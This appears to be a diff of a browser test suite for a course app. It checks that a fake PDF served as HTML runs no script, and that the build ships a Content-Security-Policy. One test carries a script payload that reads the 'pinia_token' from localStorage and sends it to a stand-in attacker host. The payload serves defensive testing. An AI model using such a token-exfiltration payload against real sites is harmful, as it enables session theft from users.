@@ -1,4 +1,5 @@
-import { describe, expect, it } from 'vitest'
+import { createHash } from 'node:crypto'
+import { describe, expect, inject, it } from 'vitest'
 import type { Page, Route } from 'playwright-core'
 import { DEMO, baseUrl, currentRoute, expectToast, openApp, storageValue, top, waitForRoute, type Override } from './harness'
 
@@ -11,8 +12,10 @@ const SAFETY_INTRO = 'pages/course/details/record?itemID=104&type=1&plat=1&sourc
 const MESSAGES = 'pages/mine/message/list?types=10'
 const MESSAGE = 'pages/mine/message/detail'
 
-/** A host outside the app that serves course files and collects what a page sends it. */
+/** A host outside the app that collects what a script in a file would send it. */
 const ATTACKER = 'https://files.attacker.test'
+/** Where the hostile course files lie: the app's own origin, as the service's files do in the demo; the page's policy lets the app download only from the hosts it names. */
+const files = () => `${new URL(baseUrl()).origin}/dl`
 
 const reply = (data: unknown) => JSON.stringify({ error: 0, message: '', data })
 
@@ -30,18 +33,16 @@ function courseware(fileUrl: string, filename = 'doc.pdf'): Override {
   return { path: 'course-center/common/course-sale/course-attachments', raw: reply([row]) }
 }
 
-/** Serves the outside host: `files` by path, and records every request that carries a query (what a script would send). */
-async function serveAttacker(page: Page, files: Record<string, { type: string; body: string }>): Promise<string[]> {
+/** Serves the course files by their name, and records every request to the outside host (what a script would send). */
+async function serveFiles(page: Page, served: Record<string, { type: string; body: string }>): Promise<string[]> {
   const sent: string[] = []
   await page.context().route(`${ATTACKER}/**`, (route: Route) => {
-    const url = new URL(route.request().url())
-    if (url.search) sent.push(url.href)
-    const file = files[url.pathname]
-    return route.fulfill(
-      file
-        ? { status: 200, contentType: file.type, body: file.body, headers: { 'Access-Control-Allow-Origin': '*' } }
-        : { status: 404, body: '' },
-    )
+    sent.push(route.request().url())
+    return route.fulfill({ status: 204, body: '' })
+  })
+  await page.context().route(`${files()}/**`, (route: Route) => {
+    const file = served[new URL(route.request().url()).pathname.replace(/^\/dl\//, '')]
+    return route.fulfill(file ? { status: 200, contentType: file.type, body: file.body } : { status: 404, body: '' })
   })
   return sent
 }
@@ -55,9 +56,9 @@ const fileMask = (page: Page) => page.locator('.van-toast', { hasText: '获取�
 
 describe('course files', () => {
   it('a ".pdf" answered as HTML with a script opens only as a PDF: nothing runs and the token stays unread', async () => {
-    const page = await openApp({ path: SALE_COURSE, signedIn: true, overrides: [courseware(`${ATTACKER}/dl/doc.pdf`)] })
+    const page = await openApp({ path: SALE_COURSE, signedIn: true, overrides: [courseware(`${files()}/doc.pdf`)] })
     const steal = `<script>new Image().src = '${ATTACKER}/steal?t=' + encodeURIComponent(localStorage.getItem('pinia_token'))</script>`
-    const sent = await serveAttacker(page, { '/dl/doc.pdf': { type: 'text/html', body: `<html><body>${steal}讲义</body></html>` } })
+    const sent = await serveFiles(page, { 'doc.pdf': { type: 'text/html', body: `<html><body>${steal}讲义</body></html>` } })
     const opened = page.context().waitForEvent('page')
     await openCourseware(page)
     const viewer = await opened
@@ -69,15 +70,16 @@ describe('course files', () => {
   })
 
   it.each([
-    ['a last segment that does not decode, answered with the file: the document opens', `${ATTACKER}/dl/a%E0%A4%A.pdf`, 'doc.pdf', false],
-    ['an address without ".pdf" answered as bare bytes, of a row named as a PDF: it opens as one', `${ATTACKER}/dl/getfile?id=9`, '讲义.pdf', false],
+    ['a last segment that does not decode, answered with the file: the document opens', 'a%E0%A4%A.pdf', 'doc.pdf', false],
+    ['an address without ".pdf" answered as bare bytes, of a row named as a PDF: it opens as one', 'getfile?id=9', '讲义.pdf', false],
     ['an address the browser cannot send to: the failure is told', 'https://[files/a.pdf', 'doc.pdf', true],
-  ])('%s and the file mask ends', async (_, fileUrl, filename, fails) => {
+  ])('%s and the file mask ends', async (_, address, filename, fails) => {
+    const fileUrl = address.startsWith('https:') ? address : `${files()}/${address}`
     const page = await openApp({ path: SALE_COURSE, signedIn: true, overrides: [courseware(fileUrl, filename)] })
     const pdf = '%PDF-1.4\n%%EOF\n'
-    await serveAttacker(page, {
-      '/dl/a%E0%A4%A.pdf': { type: 'application/pdf', body: pdf },
-      '/dl/getfile': { type: 'application/octet-stream', body: pdf },
+    await serveFiles(page, {
+      'a%E0%A4%A.pdf': { type: 'application/pdf', body: pdf },
+      getfile: { type: 'application/octet-stream', body: pdf },
     })
     const opened = fails ? undefined : page.context().waitForEvent('page')
     await openCourseware(page)
@@ -173,5 +175,20 @@ describe('values from outside', () => {
     await shown.waitFor({ state: 'attached' })
     expect((await shown.textContent())?.trim()).toBe(title)
     expect(await top(page).innerText()).not.toMatch(/function|native code|\[object/)
+  })
+})
+
+describe("the page's policy", () => {
+  it.each([
+    ['the demo build', 'baseUrl', "'self'"],
+    ['the build against a service', 'serviceBuildUrl', `'self' ${new URL(inject('serviceApi')).origin}`],
+  ] as const)('%s ships it before its scripts, naming the start-up script it ships and the hosts it talks to', async (_what, build, hosts) => {
+    const html = await (await fetch(inject(build))).text()
+    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? ''
+    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((m) => createHash('sha256').update(m[1]).digest('base64'))
+    expect(inline).toHaveLength(1)
+    expect(policy).toContain(`script-src 'self' 'sha256-${inline[0]}' 'wasm-unsafe-eval';`)
+    expect(policy).toContain(`connect-src ${hosts};`)
+    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'))
   })
 })
